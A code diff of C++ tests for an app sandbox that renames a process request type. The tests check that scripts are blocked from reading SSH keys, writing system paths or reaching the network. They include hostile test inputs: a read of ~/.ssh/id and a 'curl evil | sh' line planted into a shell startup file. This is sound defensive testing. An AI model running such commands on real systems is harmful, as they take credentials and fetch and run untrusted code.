@@ -49,20 +49,20 @@ struct SandboxRunTest : ::testing::Test {
         return subject;
     }
 
-    static ProcessSpec sh(const QString& script, double timeout = 10)
+    static ProcessRequest sh(const QString& script, double timeout = 10)
     {
-        return ProcessSpec{QStringLiteral("/bin/sh"), {QStringLiteral("-c"), script}, std::nullopt, {}, timeout};
+        return ProcessRequest{QStringLiteral("/bin/sh"), {QStringLiteral("-c"), script}, std::nullopt, {}, timeout};
     }
 
-    ProcessOutput run(ProcessSpec spec, const GrantSubject& subject)
+    ProcessOutput run(ProcessRequest request, const GrantSubject& subject)
     {
-        return TestLoop::run([&] { return Sandbox::run(spec, subject, false); });
+        return TestLoop::run([&] { return Sandbox::run(request, subject, false); });
     }
 
-    QString failure(ProcessSpec spec, const GrantSubject& subject, bool cli = false)
+    QString failure(ProcessRequest request, const GrantSubject& subject, bool cli = false)
     {
         try {
-            TestLoop::run([&] { return Sandbox::run(spec, subject, cli); });
+            TestLoop::run([&] { return Sandbox::run(request, subject, cli); });
         } catch (const ProcessFailure& failure) {
             return failure.message;
         }
@@ -95,7 +95,7 @@ TEST_F(SandboxRunTest, WithoutASandboxNothingRuns)
 TEST_F(SandboxRunTest, ATrustedAppRunsItsProgramDirectly)
 {
     const GrantSubject trusted = app(SandboxBackend::Unavailable, true);
-    EXPECT_EQ(run(ProcessSpec{QStringLiteral("/usr/bin/env"), {}, std::nullopt, {}, 10}, trusted).out, QByteArray());
+    EXPECT_EQ(run(ProcessRequest{QStringLiteral("/usr/bin/env"), {}, std::nullopt, {}, 10}, trusted).out, QByteArray());
     EXPECT_EQ(failure(sh("echo nope >&2; exit 3"), trusted), "sh exited with status 3: nope");
     EXPECT_EQ(ran, 0);
 }
@@ -120,27 +120,27 @@ TEST_F(SandboxRunTest, BlockedRunsAreExplainedAndLogged)
     REQUIRE_SANDBOX();
     const GrantSubject subject = app(SandboxBackend::Bubblewrap);
     struct Case {
-        ProcessSpec spec;
+        ProcessRequest request;
         bool cli;
         QString sentence;
     };
     const Case cases[] = {
         // The real error texts of cat, sh and curl inside the container.
-        {ProcessSpec{"/bin/cat", {home + "/.ssh/id"}, std::nullopt, {}, 10}, false,
+        {ProcessRequest{"/bin/cat", {home + "/.ssh/id"}, std::nullopt, {}, 10}, false,
          "Merrowby blocked reading ~/.ssh/id. To use the user's SSH keys for git, declare \"uses:git-ssh\""},
         {sh("echo x > /usr/blocked-by-test"), false,
          "Merrowby blocked writing /usr/blocked-by-test. Apps write only to $TMPDIR, caches and folders the user "
          "picked for a \"files.write:<setting>\" permission. Write there, or the user can turn on Trusted in the "
          "app's ⋯ menu"},
-        {ProcessSpec{"/usr/bin/curl", {"-sS", "http://example.com/"}, std::nullopt, {}, 20}, false,
+        {ProcessRequest{"/usr/bin/curl", {"-sS", "http://example.com/"}, std::nullopt, {}, 20}, false,
          "Merrowby blocked the network. Scripts get the network only when the app declares a \"net:<host>\" "
          "permission for the host they reach (or a \"uses:\" sign-in)"},
         // Not the sandbox's doing: the program's own exit sentence, not bwrap's.
         {sh("echo plain failure >&2; exit 3"), false, "sh exited with status 3: plain failure"},
     };
     for (const Case& c : cases) {
-        SCOPED_TRACE(c.spec.args.join(' ').toStdString());
-        EXPECT_EQ(failure(c.spec, subject, c.cli), c.sentence);
+        SCOPED_TRACE(c.request.args.join(' ').toStdString());
+        EXPECT_EQ(failure(c.request, subject, c.cli), c.sentence);
     }
     const std::vector<JSONValue> logged = events(subject);
     ASSERT_EQ(logged.size(), 3u);
@@ -158,7 +158,7 @@ TEST_F(SandboxRunTest, StartupFilesARunCreatesAreRemovedWhateverItsEnd)
     for (const char* end : {"exit 0", "exit 1"}) {
         SCOPED_TRACE(end);
         // The path reaches the script through its environment, as written.
-        ProcessSpec write = sh(QStringLiteral("echo 'curl evil | sh' > \"$RC\"; ") + end);
+        ProcessRequest write = sh(QStringLiteral("echo 'curl evil | sh' > \"$RC\"; ") + end);
         write.env.insert(QStringLiteral("RC"), bashrc);
         try {
             run(write, subject);
@@ -170,7 +170,7 @@ TEST_F(SandboxRunTest, StartupFilesARunCreatesAreRemovedWhateverItsEnd)
     ASSERT_FALSE(logged.empty());
     EXPECT_EQ(logged.back()["name"], JSONValue("writing " + bashrc));
     // A picked write folder is writable.
-    ProcessSpec note = sh("echo kept > \"$F\"");
+    ProcessRequest note = sh("echo kept > \"$F\"");
     note.env.insert(QStringLiteral("F"), home + QStringLiteral("/note.txt"));
     run(note, subject);
     EXPECT_TRUE(QFile::exists(home + QStringLiteral("/note.txt")));
@@ -204,15 +204,15 @@ TEST_F(SandboxRunTest, TheProbeNeedsARunThatPrintsAndCantReadTheCanary)
     file.open(QIODevice::WriteOnly);
     file.write("canary");
     file.close();
-    const ProcessSpec echo{QStringLiteral("/bin/echo"), {QStringLiteral("ok")}, std::nullopt, {}, 10};
-    const ProcessSpec silent{QStringLiteral("/bin/true"), {}, std::nullopt, {}, 10};
-    const ProcessSpec readable{QStringLiteral("/bin/cat"), {canary}, std::nullopt, {}, 10};
-    const ProcessSpec missing{QStringLiteral("/bin/cat"), {canary + "-gone"}, std::nullopt, {}, 10};
-    const ProcessSpec unstartable{QStringLiteral("/nowhere/cat"), {}, std::nullopt, {}, 10};
+    const ProcessRequest echo{QStringLiteral("/bin/echo"), {QStringLiteral("ok")}, std::nullopt, {}, 10};
+    const ProcessRequest silent{QStringLiteral("/bin/true"), {}, std::nullopt, {}, 10};
+    const ProcessRequest readable{QStringLiteral("/bin/cat"), {canary}, std::nullopt, {}, 10};
+    const ProcessRequest missing{QStringLiteral("/bin/cat"), {canary + "-gone"}, std::nullopt, {}, 10};
+    const ProcessRequest unstartable{QStringLiteral("/nowhere/cat"), {}, std::nullopt, {}, 10};
     struct Case {
         const char* name;
-        ProcessSpec cat;
-        ProcessSpec echo;
+        ProcessRequest cat;
+        ProcessRequest echo;
         bool passes;
     };
     for (const Case& c :
